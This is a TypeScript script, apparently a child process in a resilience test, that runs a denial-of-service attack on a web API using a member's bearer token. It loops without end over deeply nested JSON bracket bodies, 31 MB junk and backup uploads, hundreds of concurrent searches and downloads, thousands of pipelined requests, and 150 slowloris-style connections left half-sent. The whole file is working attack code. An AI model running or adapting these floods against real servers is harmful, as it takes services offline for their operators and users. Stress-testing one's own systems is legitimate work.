/** Attacks the server at an address, with a member's token, until it is killed. */
import { Agent, request } from 'node:http';
import { connect, type Socket } from 'node:net';

const [, , address = '', token = ''] = process.argv;
const { hostname, port } = new URL(address);
const SEARCHES_AT_ONCE = 200;
const SILENT_CONNECTIONS = 150;
const DOWNLOADS_AT_ONCE = 20;
const PAUSE_MS = 50;

const agent = new Agent();
const headers = { authorization: `Bearer ${token}`, 'content-type': 'application/json' };

/** Ends with the answer's text, or with a refusal of the connection. */
function ask(path: string, method = 'GET', body?: Buffer): Promise<string> {
  return new Promise((done) => {
    request({ hostname, port, path: `/v1${path}`, method, agent, headers }, (answer) => {
      let start = '';
      answer
        .on('data', (chunk: Buffer) => (start ||= chunk.toString('latin1', 0, 200)))
        .once('close', () => done(start));
    })
      .on('error', () => done(''))
      .end(body);
  });
}

function many(count: number, path: string): Promise<unknown> {
  return Promise.all(Array.from({ length: count }, () => ask(path)));
}

function write(text: string, body = Buffer.alloc(0)): Socket {
  const socket = connect(Number(port), hostname).on('error', () => {});
  socket.write(text);
  socket.write(body);
  return socket;
}

const brackets = Buffer.alloc(5.8e6, '[');
const parts = Buffer.alloc(31e6, '[]  ,');
const copy = 'A'.repeat(31e6);
let revision = 0;

const attacks = [
  () => ask('/support/tickets', 'POST', brackets),
  () => ask('/sync/backup', 'PUT', parts),
  async () => {
    const answer = await ask('/sync/backup', 'PUT', Buffer.from(`{"data":"${copy}","baseRev":${revision}}`));
    revision = Number(/"rev":(\d+)/.exec(answer)?.[1] ?? revision);
  },
  () => many(DOWNLOADS_AT_ONCE, '/sync/backup'),
  () => many(SEARCHES_AT_ONCE, '/voice/community?about=NOSUCH,Nosuchcoin'),
  async () => write('GET /v1/health HTTP/1.1\r\nHost: x\r\n\r\n'.repeat(2000)),
];

/** All but the end of a body, and then nothing more. */
const unfinished = `POST /v1/support/tickets HTTP/1.1\r\nHost: x\r\nContent-Type: application/json\r\nContent-Length: ${brackets.length + 1}\r\n\r\n`;
const silent = Array.from({ length: SILENT_CONNECTIONS }, () => write(unfinished, brackets));
process.on('disconnect', () => silent.forEach((socket) => socket.destroy()));
process.send?.('ready');

await Promise.all(
  attacks.map(async (attack) => {
    for (;;) {
      await attack();
      await new Promise((over) => setTimeout(over, PAUSE_MS));
    }
  }),
);
